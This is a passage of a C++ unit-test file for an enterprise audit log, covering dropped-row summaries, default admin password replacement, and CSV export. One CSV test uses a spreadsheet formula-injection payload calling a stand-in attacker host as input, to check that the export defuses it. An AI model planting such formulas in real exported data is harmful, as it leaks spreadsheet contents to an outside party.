  ASSERT_EQ(rows.size(), 1u);
  EXPECT_EQ(rows[0].action, "audit_dropped");
  // Compares the text before "("; the database's reason follows inside the parentheses.
  EXPECT_EQ(rows[0].detail.substr(0, rows[0].detail.find('(')), "3 rows lost: the database refused their write ");
  EXPECT_NE(rows[0].detail.find("disk says no"), std::string::npos) << rows[0].detail;
  EXPECT_EQ(db().query_audit().size(), 1u);  // written once
}

TEST_F(EnterpriseDbTest, ASetPasswordReplacesOnlyTheBuiltInOne) {
  db().bootstrap(std::string(DEFAULT_ADMIN_PASSWORD));
  // True only while the admin still has the built-in default password.
  EXPECT_TRUE(db().replace_default_admin_password("set-pw"));
  EXPECT_TRUE(db().authenticate_password("admin", "set-pw"));
  EXPECT_FALSE(db().authenticate_password("admin", std::string(DEFAULT_ADMIN_PASSWORD)));
  // Once it is a password of the admin's own, no setting replaces it.
  EXPECT_FALSE(db().replace_default_admin_password("another-pw"));
  EXPECT_TRUE(db().authenticate_password("admin", "set-pw"));
}

TEST(AuditDropsRows, NameTheBusiestAddressesAndTheLosses) {
  AuditDrops drops;
  EXPECT_TRUE(drops.empty());
  for (int idx = 0; idx < 7; ++idx) {
    // Address idx is counted idx % 3 + 1 times, so .2 and .5 get 3 each, .1 and .4 get 2, and .0,
    // .3 and .6 get 1 each, 13 in all.
    for (int repeat = 0; repeat <= idx % 3; ++repeat) drops.count_capped("unauthorized", "10.0.0." + std::to_string(idx));
  }
  AuditDrops earlier;
  earlier.count_capped("unauthorized", "10.0.0.6");
  earlier.count_lost(4, "disk I/O error");
  // Merging adds the earlier counts: .6 rises to 2, making 14, and the 4 lost rows come along.
  drops.merge(earlier);
  std::vector<AuditRecord> rows = drops.rows();
  // One row summarises the capped rows and another reports the lost ones.
  ASSERT_EQ(rows.size(), 2u);
  EXPECT_EQ(rows[0].action, "audit_dropped");
  EXPECT_EQ(rows[0].resource, "unauthorized");
  // By count, most first, ties by address; five named.
  EXPECT_EQ(rows[0].detail,
            "14 'unauthorized' rows not written one by one (over the limit per address or of all addresses); "
            "by address: 10.0.0.2 3, 10.0.0.5 3, 10.0.0.1 2, 10.0.0.4 2, 10.0.0.6 2");
  // The summary row carries the busiest address, the first in the by-count, then-by-address order.
  EXPECT_EQ(rows[0].ip, "10.0.0.2");
  EXPECT_EQ(rows[1].detail, "4 rows lost: the database refused their write (disk I/O error)");
}

// A signed-in caller's flood is one row per report, whatever it asks for:
// it can't turn distinct paths into distinct rows, nor grow without bound.
TEST(AuditDropsRows, ACallersFloodIsOneRowWhateverItAsks) {
  AuditDrops drops;
  AuditRecord row;
  row.user_id = "user_v";
  row.username = "vera";
  row.org_id = "default";
  row.ip = "127.0.0.1";
  for (int idx = 0; idx < 200; ++idx) {
    // Even idx sends "GET /stats" 100 times; odd idx sends 100 distinct paths.
    row.action = idx % 2 == 0 ? "GET /stats" : "GET /nowhere-" + std::to_string(idx);
    drops.count_caller(row);
  }
  AuditDrops earlier;
  row.ip = "10.0.0.9";
  row.action = "GET /stats";
  // The earlier report adds one "GET /stats" from another address, making 101 of them and 201 in
  // all.
  earlier.count_caller(row);
  drops.merge(earlier);
  std::vector<AuditRecord> rows = drops.rows();
  ASSERT_EQ(rows.size(), 1u);
  EXPECT_EQ(rows[0].action, "audit_dropped");
  EXPECT_EQ(rows[0].resource, "GET /stats");
  EXPECT_EQ(rows[0].user_id, "user_v");
  EXPECT_EQ(rows[0].username, "vera");
  EXPECT_EQ(rows[0].org_id, "default");
  EXPECT_EQ(rows[0].ip, "127.0.0.1");
  // 100 distinct paths: the first 63 are told apart, the rest counted together.
  const std::size_t lumped = 100 - (AuditDrops::MAX_ACTIONS_PER_CALLER - 1);
  // Five actions are named by count, most first; ties of 1 are ordered by the path as text, so
  // "-101" comes before "-103".
  EXPECT_EQ(rows[0].detail, "201 rows of 'vera' not written one by one (over the limit per caller): 'GET /stats' 101, "
                            "'other requests' " + std::to_string(lumped) +
                                ", 'GET /nowhere-1' 1, 'GET /nowhere-101' 1, 'GET /nowhere-103' 1; by address: "
                                "127.0.0.1 200, 10.0.0.9 1");
}

// A value that a spreadsheet would run as a formula gets a leading "'", so
// it shows as the text it is; other values are as they were.
TEST(AuditCsv, NoValueRunsAsAFormula) {
  struct Case {
    std::string value;
    std::string cell;
  };
  // Values that start with =, +, - or @, also after leading tabs, line breaks or spaces, get a
  // leading "'". "a=b" keeps its = inside, and "'quoted" already starts with a quote, so both stay
  // as given.
  const Case cases[] = {
      {"=HYPERLINK(\"http://attacker.example/?\"&A1,\"open\")",
       "\"'=HYPERLINK(\"\"http://attacker.example/?\"\"&A1,\"\"open\"\")\""},
      {"+1+1", "\"'+1+1\""},
      {"-2+3", "\"'-2+3\""},
      {"@SUM(A1:A9)", "\"'@SUM(A1:A9)\""},
      {"\t=1", "\"'\t=1\""},
      {"\r=1", "\"'\r=1\""},
      {"\n=1", "\"'\n=1\""},
      {"  =1", "\"'  =1\""},
      {"ann", "\"ann\""},
      {"a=b", "\"a=b\""},
      {"'quoted", "\"'quoted\""},
      {"", "\"\""},
  };
  for (const Case& c : cases) {
    // The tested value goes into the username column, the fourth field.
    AuditEntry entry{"t", "", "", c.value, "login", "/admin/login", "failed", "::1"};
    const std::string csv = audit_csv({entry});
    // Skips the header line and keeps only the data row.
    const std::string line = csv.substr(csv.find('\n') + 1);
    // Each cell is quoted, and quotes inside a value are doubled.
    EXPECT_EQ(line, "\"t\",\"\",\"\"," + c.cell + ",\"login\",\"/admin/login\",\"failed\",\"::1\"") << c.value;
  }
}

TEST(AuditCsv, QuotesEveryValueAndKeepsLineBreaksInside) {
  // With no entries only the header is written, with no trailing newline.
  EXPECT_EQ(audit_csv({}), "timestamp,org_id,user_id,username,action,resource,detail,ip");
  AuditEntry entry{"2026-01-31T09:15:02+00:00", "default", "user_1", "ann", "POST /x", "/x", "a,b\nc \"q\"", "::1"};
  // Rows are joined by "\n" with none after the last; a line break inside a value stays within its
  // quotes, and inner quotes are doubled.
  EXPECT_EQ(audit_csv({entry, entry}),
            "timestamp,org_id,user_id,username,action,resource,detail,ip\n"
            "\"2026-01-31T09:15:02+00:00\",\"default\",\"user_1\",\"ann\",\"POST /x\",\"/x\",\"a,b\nc \"\"q\"\"\","
            "\"::1\"\n"
            "\"2026-01-31T09:15:02+00:00\",\"default\",\"user_1\",\"ann\",\"POST /x\",\"/x\",\"a,b\nc \"\"q\"\"\","
            "\"::1\"");
}

}  // namespace
}  // namespace zirn::enterprise
